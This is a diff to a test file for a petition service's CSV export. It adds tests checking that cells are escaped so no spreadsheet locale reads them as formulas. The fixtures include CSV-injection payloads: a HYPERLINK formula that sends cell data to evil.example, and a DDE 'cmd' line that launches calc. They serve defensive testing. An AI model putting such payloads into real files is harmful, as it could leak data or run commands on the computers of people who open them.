@@ -2,14 +2,16 @@ import { after, before, describe, it } from 'node:test';
 import assert from 'node:assert/strict';
 import fs from 'node:fs';
 import path from 'node:path';
-import { databaseFor, loggedIn, startTestService, tempDir, type TestService } from './helpers.ts';
+import { databaseFor, loggedIn, startTestService, tempDir, TEST_SCRYPT_N, type TestService } from './helpers.ts';
 import { runAdmin } from '../src/admin/admin.ts';
+import { csvCell } from '../src/petitions.ts';
 
 async function admin(dataDir: string, args: string[], env: Record<string, string> = {}) {
   let out = '';
   let err = '';
   const databaseUrl = await databaseFor(dataDir);
-  const code = await runAdmin(args, { DATA_DIR: dataDir, DATABASE_URL: databaseUrl, TIME_ZONE: 'UTC', ...env }, {
+  const env2 = { DATA_DIR: dataDir, DATABASE_URL: databaseUrl, TIME_ZONE: 'UTC', PASSWORD_SCRYPT_N: String(TEST_SCRYPT_N), ...env };
+  const code = await runAdmin(args, env2, {
     out: (t) => (out += t),
     err: (t) => (err += t),
   });
@@ -106,7 +108,7 @@ describe('petitions', () => {
 
       const csv = await admin(dir, ['petitions', 'export', '--from', '2026-06-01', '--to', '2026-06-02']);
       assert.equal(csv.code, 0, csv.err);
-      assert.ok(csv.out.startsWith('\ufeffReceived,Sender,Title,Petition,Phone number,Account,Id\r\n'));
+      assert.ok(csv.out.startsWith('\ufeff"Received","Sender","Title","Petition","Phone number","Account","Id"\r\n'));
       assert.ok(csv.out.includes('"Eze ""Quote"" Okafor"'));
       assert.ok(csv.out.includes(`"'=HYPERLINK(""x"")"`));
       assert.ok(csv.out.includes('"on the first,\nof June"'));
@@ -122,8 +124,49 @@ describe('petitions', () => {
       const file = path.join(dir, 'export.csv');
       const toFile = await admin(dir, ['petitions', 'export', '--out', file, '--no-bom']);
       assert.equal(toFile.code, 0);
-      assert.ok(fs.readFileSync(file, 'utf8').startsWith('Received,'));
+      assert.ok(fs.readFileSync(file, 'utf8').startsWith('"Received",'));
       assert.equal((await admin(dir, ['petitions', 'export', '--from', '2026-13-01'])).code, 2);
+    } finally {
+      await svc2.close();
+    }
+  });
+
+  // Cells as a spreadsheet of any locale may cut them: at ",", ";", tab or "|", and at line breaks.
+  const formulaCells = (text: string) =>
+    text
+      .split(/[,;\t|\r\n]/)
+      .map((cell) => cell.replace(/^[\s"]+/, ''))
+      .filter((cell) => /^[=+\-@\uFF1D\uFF0B\uFF0D\uFF20]/.test(cell));
+
+  it('exports no cell that any locale opens as a formula', async () => {
+    const attacks = [
+      '=1+1',
+      'x;=HYPERLINK("http://evil.example/?"&A1;"open");y',
+      'x,=cmd|" /C calc"!A0',
+      'a\t+SUM(1)',
+      'one | @SUM(1)',
+      'first line\n-2+3',
+      'x; "=1+1"',
+      '\uFF1D1+1',
+    ];
+    for (const value of attacks) {
+      const cell = csvCell(value);
+      assert.match(cell, /^".*"$/s, value);
+      assert.deepEqual(formulaCells(cell), [], `${value} -> ${cell}`);
+    }
+    // Text without a formula start is kept as it was.
+    assert.equal(csvCell('Pray for us, 3 p.m.; thanks'), '"Pray for us, 3 p.m.; thanks"');
+
+    const dir = tempDir();
+    const svc2 = await startTestService({ dataDir: dir });
+    try {
+      const a = await loggedIn(svc2, '08033335555');
+      for (const body of attacks) {
+        const reply = await svc2.post(PETITION, { senderFullName: 'Ada Obi', title: 'x;@SUM(1)', body, phoneNumber: '08033335555' }, a);
+        assert.equal(reply.status, 200, body);
+      }
+      const csv = await admin(dir, ['petitions', 'export', '--no-bom']);
+      assert.deepEqual(formulaCells(csv.out), []);
     } finally {
       await svc2.close();
     }
